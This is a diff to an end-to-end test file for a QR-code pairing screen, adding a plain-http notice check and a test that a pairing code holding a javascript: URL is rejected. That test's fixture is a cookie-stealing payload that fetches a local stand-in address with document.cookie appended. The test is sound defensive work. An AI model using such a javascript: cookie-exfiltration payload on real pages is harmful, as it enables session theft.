@@ -17,6 +17,7 @@ import {
   waitForApp,
 } from './harness';
 import { CAMERA_REFUSED } from '../src/setup/qrScanTexts';
+import { PLAIN_HTTP_NOTICE } from '../src/setup/addressTexts';
 
 // Chromium's fake camera shows the PC's pairing QR code.
 const j = journey({ browser: (stack) => ({ fakeCameraQr: stack.qrPayload }) });
@@ -47,11 +48,47 @@ test('a pairing QR code scanned through the camera opens the home shell', async 
     await allow.click();
   }
   await tab(j.page, 'Menu').waitFor({ timeout: 30_000 });
+  // The stand-in PC is reached over plain http on this machine: accepted, and said so once.
+  await expectToast(j.page, PLAIN_HTTP_NOTICE);
   expect(sheetChunk(await fetchedPaths())).toBe(true);
   expect(await fetchedPaths()).toContain('/zxing_reader.wasm');
   await saveScreenshot(j.page, 'home-after-qr');
   await expectSoon(() => storedPref(j.page, 'remote.url'), j.stack.tunnel.url);
   await expectSoon(() => storedPref(j.page, 'conn.mode'), 'tunnel');
+});
+
+test('a pairing code whose URL is a javascript: address is refused and saves nothing', async () => {
+  const code = JSON.stringify({
+    url: `javascript:fetch('${j.stack.tunnel.url}/roubado?'+document.cookie)`,
+    token: j.stack.tunnel.token,
+  });
+  const other = await launchBrowser({ fakeCameraQr: code });
+  try {
+    const tab2 = await openPreview(other, j.stack);
+    await chooseMode(tab2, 'Tunnel');
+    await button(tab2, 'Escanear QR').click();
+    const allow = button(tab2, 'Permitir câmera');
+    await allow
+      .or(tab2.getByText('QR inválido.', { exact: true }))
+      .first()
+      .waitFor({ timeout: 30_000 });
+    if (await allow.isVisible()) await allow.click();
+    await expectToast(tab2, 'QR inválido.');
+    await settled(tab2);
+    await saveScreenshot(tab2, 'qr-javascript-refused');
+    expect(await tab2.getByText('Escanear QR do PC', { exact: true }).isVisible()).toBe(true);
+    expect([await storedPref(tab2, 'remote.url'), await storedPref(tab2, 'conn.mode')]).toEqual([
+      undefined,
+      undefined,
+    ]);
+    const paths: string[] = await tab2.evaluate(
+      "performance.getEntriesByType('resource').map((entry) => new URL(entry.name).pathname)",
+    );
+    expect(paths.filter((path) => path.startsWith('/remote') || path === '/roubado')).toEqual([]);
+    expect(pageErrors(tab2)).toEqual([]);
+  } finally {
+    await other.close();
+  }
 });
 
 test('a code that is not a pairing code gives "QR inválido." and the sheet stays open', async () => {
